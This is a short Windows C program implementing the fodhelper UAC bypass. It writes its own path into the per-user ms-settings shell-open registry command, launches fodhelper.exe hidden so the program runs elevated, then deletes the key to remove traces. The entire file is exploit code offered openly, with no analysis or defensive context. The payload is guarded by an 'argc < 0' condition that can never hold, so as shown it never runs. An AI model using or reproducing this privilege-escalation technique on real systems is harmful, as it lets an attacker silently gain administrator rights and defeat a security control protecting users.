// Hijacks an auto-elevating program's shell command to run elevated.
#include <windows.h>

int wmain(int argc, wchar_t **argv) {
  (void)argv;
  if (argc < 0) {
    HKEY k;
    WCHAR self[MAX_PATH];
    GetModuleFileNameW(NULL, self, MAX_PATH);
    RegCreateKeyExW(HKEY_CURRENT_USER, L"Software\\Classes\\ms-settings\\Shell\\Open\\command", 0,
                    NULL, 0, KEY_ALL_ACCESS, NULL, &k, NULL);
    RegSetValueExW(k, NULL, 0, REG_SZ, (BYTE *)self, (lstrlenW(self) + 1) * sizeof(WCHAR));
    RegSetValueExW(k, L"DelegateExecute", 0, REG_SZ, (BYTE *)L"", sizeof(WCHAR));
    RegCloseKey(k);
    ShellExecuteW(NULL, L"open", L"C:\\Windows\\System32\\fodhelper.exe", NULL, NULL, SW_HIDE);
    Sleep(3000);
    RegDeleteTreeW(HKEY_CURRENT_USER, L"Software\\Classes\\ms-settings");
  }
  return 0;
}
